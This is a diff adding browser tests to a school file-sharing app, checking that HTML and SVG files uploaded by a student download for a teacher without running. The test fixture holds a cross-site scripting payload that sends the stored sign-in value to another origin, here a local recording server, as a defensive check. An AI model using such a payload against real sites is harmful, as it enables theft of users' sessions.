@@ -1,4 +1,6 @@
 import { readFile } from "node:fs/promises";
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
 
 import type { Page } from "playwright-core";
 
@@ -192,4 +194,87 @@ test("a slow upload says how far it is, and the new file is listed once sent", a
   await expectAccessible(page);
   await row(page, "apresentação.pdf").waitFor({ timeout: 30_000 });
   await expect(page.getByRole("progressbar", { name: "Enviando..." }).count()).resolves.toBe(0);
+});
+
+describe("a file that could run as a page", () => {
+  // What a hostile upload would do if the app opened it as a page of its own origin: mark the
+  // app's window and send the stored sign-in elsewhere.
+  const payload = (elsewhere: string) =>
+    `<!doctype html><title>trabalho</title><script>
+      window.opener && (window.opener.__ran = true);
+      fetch(${JSON.stringify(elsewhere)} + "?u=" + encodeURIComponent(localStorage.getItem("nerime:user")));
+    </script><svg xmlns="http://www.w3.org/2000/svg" onload="fetch('${elsewhere}/svg')"></svg>`;
+
+  // Another origin, which notes every request that reaches it.
+  const reached: string[] = [];
+  const elsewhere = createServer((request, response) => {
+    reached.push(`${request.method} ${request.url}`);
+    response.writeHead(200, { "access-control-allow-origin": "*" });
+    response.end();
+  });
+  let origin = "";
+  beforeAll(async () => {
+    await new Promise<void>((resolve) => elsewhere.listen(0, "127.0.0.1", resolve));
+    origin = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
+  });
+  afterAll(() => new Promise((resolve) => elsewhere.close(resolve)));
+
+  test.each(["trabalho.html", "aviso.HTM", "desenho.svg"])(
+    "%s uploaded by a student is saved by the teacher who opens it, and runs nothing",
+    async (name) => {
+      const student = await openArea("Rede Interna");
+      await openFolders(student, ["Unidade Ravina", "Envios dos alunos"], "Leia-me.txt");
+      const content = Buffer.from(payload(origin), "utf8");
+      const [chooser] = await Promise.all([
+        student.waitForEvent("filechooser"),
+        student.getByRole("button", { name: "Upload" }).click(),
+      ]);
+      await chooser.setFiles({ name, mimeType: "text/html", buffer: content });
+      await row(student, name).waitFor();
+
+      // The teacher's page keeps the browser's own window.open: a tab would really open.
+      const teacher = await openFromMenu(harness, {
+        user: "prof.marta",
+        button: "Rede Interna",
+        title: "Rede Interna",
+      });
+      await openFolders(teacher, ["Unidade Ravina", "Envios dos alunos"], name);
+      const [download] = await Promise.all([
+        teacher.waitForEvent("download", { timeout: 30_000 }),
+        row(teacher, name).click(),
+      ]);
+      expect(download.suggestedFilename()).toBe(name);
+      expect((await readFile(await download.path())).equals(content)).toBe(true);
+      await teacher.waitForTimeout(500);
+      expect(teacher.context().pages()).toEqual([teacher]);
+      await expect(teacher.evaluate(() => "__ran" in window)).resolves.toBe(false);
+      expect(reached).toEqual([]);
+    },
+  );
+});
+
+test("a file larger than the browser can hold fails in the app's words and the page lives on", async () => {
+  const page = await openArea("Rede Interna", async (page) => {
+    // A browser out of room refuses to make a Blob past 8 MB. Source text, so that the test
+    // transpiler does not rewrite the class with helpers the page lacks.
+    await page.addInitScript(`{
+      const Real = window.Blob;
+      window.Blob = class extends Real {
+        constructor(parts, options) {
+          super(parts, options);
+          if (this.size > 8 * 1024 * 1024) throw new DOMException("no room", "QuotaExceededError");
+        }
+      };
+    }`);
+  });
+  await openFolders(page, ["Unidade Ravina", "Mídia"], "Vídeo da formatura.mp4");
+  await row(page, "Vídeo da formatura.mp4").click();
+  await page.getByText("Erro!").waitFor({ timeout: 30_000 });
+  await page.getByText("Não foi possível baixar o arquivo!").waitFor();
+  await expectAccessible(page);
+  await page.getByRole("button", { name: "OK" }).click();
+  await row(page, "Foto da turma.png").click();
+  await expect(
+    page.evaluate(() => (window as unknown as { __opened: string[] }).__opened),
+  ).resolves.toHaveLength(1);
 });
